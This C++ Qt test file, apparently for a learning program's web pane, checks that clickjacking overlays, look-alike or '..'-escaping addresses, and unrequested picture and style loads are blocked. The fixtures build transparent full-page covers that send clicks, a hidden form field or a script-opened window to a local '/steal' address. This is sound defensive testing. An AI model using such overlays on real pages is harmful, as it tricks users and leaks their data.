            "cover.htm",
            std::string(R"(<html><head><meta charset="utf-8"></head><body style="margin:0;background:#ffffff">
<p id="target" style="height:40px;margin:0">press here</p>
<a id="cover" href=")") +
                stolen.toStdString() +
                R"(" style="position:fixed;left:0;top:0;width:100%;height:100%;z-index:1;font-size:40px;)" +
                cover.style + "\">" + cover.text + "</a></body></html>");
        const QPoint at = centreOf("target");
        // Makes sure the cover really lies over the paragraph at that point. Otherwise the click
        // would land on harmless text and the rest would prove nothing about covers.
        ASSERT_EQ(evaluate(QString("document.elementFromPoint(%1,%2).id").arg(at.x()).arg(at.y())).toString(),
                  "cover");
        // Both answers are given on the same loaded page, which works because the pane stays on it
        // either way. The lists are emptied each round so that the counts belong to one click.
        for (const int given : {platform::ui::kAnswerNo, platform::ui::kAnswerYes}) {
            asked.clear();
            opened.clear();
            answer = given;
            ASSERT_TRUE(cvn::test::clickOn(*pane->view(), Qt::LeftButton, Qt::NoModifier, at));
            ASSERT_TRUE(waitFor([&] { return !asked.empty(); }, 5000)) << "the click asked nothing";
            QTest::qWait(300);
            ASSERT_EQ(asked.size(), 1u);
            // The text opens with the question, with the address on the line after it. Only the
            // part before the query is compared, so the check does not depend on how the escapes
            // in the query are displayed.
            EXPECT_TRUE(asked.front().startsWith(QString::fromUtf8("要打开这个网址吗？\n")));
            EXPECT_TRUE(asked.front().contains(server.address("/steal"))) << asked.front().toStdString();
            if (given == platform::ui::kAnswerNo)
                EXPECT_TRUE(opened.empty()) << "否 opened " << opened.front().toString().toStdString();
            else
                EXPECT_EQ(opened, std::vector<QUrl>{QUrl(stolen)});
            // Holds after 是 too: the address is handed out through the observer, and the pane
            // itself never requests it.
            EXPECT_EQ(server.connections, 0) << "a request left the program";
            EXPECT_TRUE(isLocalPage(pane->url())) << "the pane left our page";
        }
    }

    // Our own pages and web site open at once; a look-alike of the site asks.
    allowWebSite("https://maker.example/cvn/");
    struct Link {
        const char* address;
        bool asks;
    };
    // The first lies inside the allowed folder. The second begins like it but leads out through
    // "..", the third only has the site's name at the start of a longer host, the fourth has a
    // folder whose name merely begins with "cvn", and the last is no web address. A plain
    // comparison of beginnings would let some of these pass.
    const Link links[] = {{"https://maker.example/cvn/news.aspx?Version=450", false},
                          {"https://maker.example/cvn/../other/page.htm", true},
                          {"https://maker.example.evil.test/cvn/page.htm", true},
                          {"https://maker.example/cvnother/page.htm", true},
                          {"mailto:someone@example.org", true}};
    // With 否 as the standing answer, a link that asks leaves opened empty, and one that opens must
    // have done so without a question. Each link therefore shows up in exactly one of the two
    // lists.
    answer = platform::ui::kAnswerNo;
    for (const Link& link : links) {
        SCOPED_TRACE(link.address);
        asked.clear();
        opened.clear();
        show("link.htm", std::string(R"(<html><body style="margin:0">
<a id="out" href=")") + link.address +
                             R"(" style="display:block;height:30px">away</a></body></html>)");
        ASSERT_TRUE(cvn::test::clickOn(*pane->view(), Qt::LeftButton, Qt::NoModifier, centreOf("out")));
        ASSERT_TRUE(waitFor([&] { return !asked.empty() || !opened.empty(); }, 5000)) << "nothing happened";
        QTest::qWait(300);
        EXPECT_EQ(asked.size(), link.asks ? 1u : 0u);
        EXPECT_EQ(opened.size(), link.asks ? 0u : 1u);
    }
}

// The other ways a cover can take a plain click out: a form's button (posting here
// or into a new window) and a script inside the click. Nothing is asked, nothing opens
// and no request leaves.
TEST_F(WebPaneTest, ACoverThatIsNoLinkTakesAPlainClickNowhere) {
    LoopbackServer server;
    const std::string address = server.address("/steal").toStdString();
    const std::string cover = "position:fixed;left:0;top:0;width:100%;height:100%;z-index:1;opacity:0";
    // In order: a form posting into the pane, a form posting into a new window, a script opening a
    // window and a script changing the location. The last two run inside a real click, so they
    // carry the user's gesture.
    const std::string covers[] = {
        "<form method='post' action='" + address +
            "'><input type='hidden' name='q' value='notes'>"
            "<button id='cover' style='" +
            cover + "'>x</button></form>",
        "<form method='post' target='_blank' action='" + address + "'><button id='cover' style='" + cover +
            "'>x</button></form>",
        "<div id='cover' style='" + cover + "' onclick=\"window.open('" + address + "')\"></div>",
        "<div id='cover' style='" + cover + "' onclick=\"location = '" + address + "'\"></div>",
    };
    for (const std::string& html : covers) {
        SCOPED_TRACE(html);
        show("cover.htm",
             "<html><body style='margin:0'><p id='target' style='height:40px;margin:0'>press here</p>" +
                 html + "</body></html>");
        const QPoint at = centreOf("target");
        ASSERT_EQ(evaluate(QString("document.elementFromPoint(%1,%2).id").arg(at.x()).arg(at.y())).toString(),
                  "cover");
        ASSERT_TRUE(cvn::test::clickOn(*pane->view(), Qt::LeftButton, Qt::NoModifier, at));
        // A fixed pause, since nothing is expected to happen and there is no condition to wait
        // for. Too short a pause would let a late request go unnoticed.
        QTest::qWait(800);
        EXPECT_TRUE(asked.empty());
        EXPECT_TRUE(opened.empty());
        EXPECT_EQ(server.connections, 0) << "a request left the program";
        EXPECT_EQ(pane->url().path(), QString::fromStdString(home.path("alltmpfile/cover.htm").string()));
    }
}

// The question as the learner sees it: a box naming the address, with 否 as the
// button Enter presses; a click on 否, or Enter, closes it and opens nothing.
TEST_F(WebPaneTest, TheQuestionBeforeALinkAwayShowsTheAddressAndNoOpensNothing) {
    show("link.htm", R"(<html><body style="margin:0">
<a id="out" href="https://example.org/elsewhere?page=2" style="display:block;height:30px">away</a></body></html>)");
    // With the message observer gone the real box comes up. The observer for opened addresses
    // stays, so opened still tells whether anything got out.
    platform::ui::setMessageObserver({});
    for (const bool byKey : {false, true}) {
        SCOPED_TRACE(byKey ? "Enter" : "a click on 否");
        QString shown;
        // The first function causes the question and the second handles the box while it is open.
        // The text is copied into shown because it is compared after the box has closed.
        const bool answered = cvn::test::answerModal<QMessageBox>(
            [&] {
                ASSERT_TRUE(
                    cvn::test::clickOn(*pane->view(), Qt::LeftButton, Qt::NoModifier, centreOf("out")));
            },
            [&](QMessageBox& box) {
                shown = box.text();
                QTest::qWait(200);
                // Optional: a picture of the whole screen is saved only when the variable is set,
                // and the outcome of the test does not depend on it. The short pause before it
                // gives the box time to be drawn.
                if (const char* folder = std::getenv("CVN_SCREENSHOT_DIR"))
                    QApplication::primaryScreen()->grabWindow(0).save(QString::fromLocal8Bit(folder) +
                                                                      "/link_question.png");
                QAbstractButton* no = box.button(QMessageBox::No);
                ASSERT_NE(no, nullptr);
                EXPECT_EQ(box.defaultButton(), no);
                if (byKey) {
                    // A key goes to whatever has the focus, so the box must be the active window
                    // before Enter is pressed.
                    box.activateWindow();
                    ASSERT_TRUE(waitFor([&] { return QApplication::activeWindow() == &box; }, 5000));
                    EXPECT_TRUE(cvn::test::keyToFocus(Qt::Key_Return));
                } else {
                    EXPECT_TRUE(cvn::test::clickOn(*no));
                }
                EXPECT_TRUE(waitFor([&] { return !box.isVisible(); }, 5000)) << "the box stayed up";
            });
        ASSERT_TRUE(answered) << "no question came up";
        EXPECT_EQ(shown, QString::fromUtf8("要打开这个网址吗？\nhttps://example.org/elsewhere?page=2"));
        QTest::qWait(300);
        EXPECT_TRUE(opened.empty());
    }
}

// A page loads the pictures and style sheets it names in its own folder as it loads
// (and those its style sheets and the program name for it): nothing its script names
// later, beside it or below it, and nothing of another page folder. A picture the
// program puts into the page later loads too.
TEST_F(WebPaneTest, APageLoadsOnlyThePicturesAndStylesNamedAsItLoads) {
    // lessons is an allowed page folder as well, so when its picture is refused below, the reason
    // is that it belongs to another folder than the page, not that its folder is unknown.
    allowPageFolder(home.path("lessons"));
    std::filesystem::create_directories(home.path("lessons"));
    std::filesystem::create_directories(home.path("alltmpfile/deep"));
    QImage picture(8, 8, QImage::Format_RGB32);
    picture.fill(Qt::red);
    // All are written as PNG whatever their ending, because Qt would otherwise choose the format
    // by the ending, and it cannot write GIF. Browsers recognise a picture by its content.
    for (const char* name :
         {"alltmpfile/own.png", "alltmpfile/sheet.png", "alltmpfile/texture.png", "alltmpfile/beside.png",
          "alltmpfile/mark.gif", "alltmpfile/deep/deeper.jpg", "lessons/private.png"})
        ASSERT_TRUE(picture.save(QString::fromStdString(home.path(name).string()), "PNG"));
    // Three ways of naming a picture are set up: the page names own.png, its style sheet names
    // sheet.png and the pane style names texture.png. Nothing names the two "beside" files, and
    // mark.gif is named only at the end.
    cvn::test::writeFile(home.path("alltmpfile/look.css"), ".t { background-image: url(\"sheet.png\") }");
    cvn::test::writeFile(home.path("alltmpfile/beside.css"), "p { color: red }");
    pane->setPageStyle("body { background-image: url( 'texture.png' ) }");
    show("pictures.htm",
         "<html><head><link rel='stylesheet' href='look.css'></head><body>"
         "<img id='own' src='own.png'><img id='other' src='" +
             home.path("lessons/private.png").string() + R"('><div class="t">x</div>
<script>
window.probed = {};
function probe(name) {
  var sheet = /\.css$/.test(name), e = document.createElement(sheet ? 'link' : 'img');
  e.onload = function () { probed[name] = 'read'; };
  e.onerror = function () { probed[name] = 'refused'; };
  if (sheet) { e.rel = 'stylesheet'; e.href = name; document.head.appendChild(e); } else e.src = name;
  fetch(name).then(function (r) { return r.ok ? r.blob() : null; })
    .then(function (b) { probed['fetch ' + name] = b && b.size > 0 ? 'read' : 'refused'; },
          function () { probed['fetch ' + name] = 'refused'; });
}
</script></body></html>)");
    // Each name is tried twice in the page, as an element and by fetch, and each try leaves one
    // entry, so four names are settled at eight entries. The names in one call must differ, or the
    // count would never be reached.
    const auto probe = [&](const std::vector<std::string>& names) {
        std::map<std::string, std::string> seen;
        for (const std::string& name : names) evaluate(QString::fromStdString("probe('" + name + "'); 1"));
        EXPECT_TRUE(waitFor([&] {
            return evaluate("Object.keys(probed).length").toInt() == static_cast<int>(2 * names.size());
        })) << "the probes never settled";
        for (const std::string& name : names) {
            seen[name] = evaluate(QString::fromStdString("probed['" + name + "']")).toString().toStdString();
            const std::string fetched =
                evaluate(QString::fromStdString("probed['fetch " + name + "']")).toString().toStdString();
            // A successful fetch changes the word to "read (fetched)". A plain "read" expected
            // below therefore also says that fetch was refused: the page may show its own pictures
            // but not read their bytes.
            if (fetched == "read") seen[name] += " (fetched)";
        }
        // Entries left from one round would upset the count of the next and could pass off an old
        // result as a new one.
        evaluate("probed = {}; 1");
        return seen;
    };
    using Seen = std::map<std::string, std::string>;
    const std::string privatePicture = home.path("lessons/private.png").string();
    EXPECT_EQ(
        probe({"own.png", "sheet.png", "texture.png", "look.css"}),
        (Seen{{"own.png", "read"}, {"sheet.png", "read"}, {"texture.png", "read"}, {"look.css", "read"}}));
    EXPECT_EQ(probe({"beside.png", "beside.css", "mark.gif", "deep/deeper.jpg", privatePicture}),
              (Seen{{"beside.png", "refused"},
                    {"beside.css", "refused"},
                    {"mark.gif", "refused"},
                    {"deep/deeper.jpg", "refused"},
                    {privatePicture, "refused"}}));
    // The width is that of the 8 by 8 picture made above. An image that failed to load reports 0,
    // which the next check uses.
    EXPECT_EQ(evaluate("document.getElementById('own').naturalWidth").toInt(), 8);
    EXPECT_EQ(evaluate("document.getElementById('other').naturalWidth").toInt(), 0)
        << "a picture of another page folder loaded";

    // The program marks a sentence with a picture: that one loads, the rest stay shut.
    pane->setElements({{"", "style.backgroundImage", "url(mark.gif)"}});
    EXPECT_EQ(probe({"mark.gif", "beside.png"}), (Seen{{"mark.gif", "read"}, {"beside.png", "refused"}}));
}
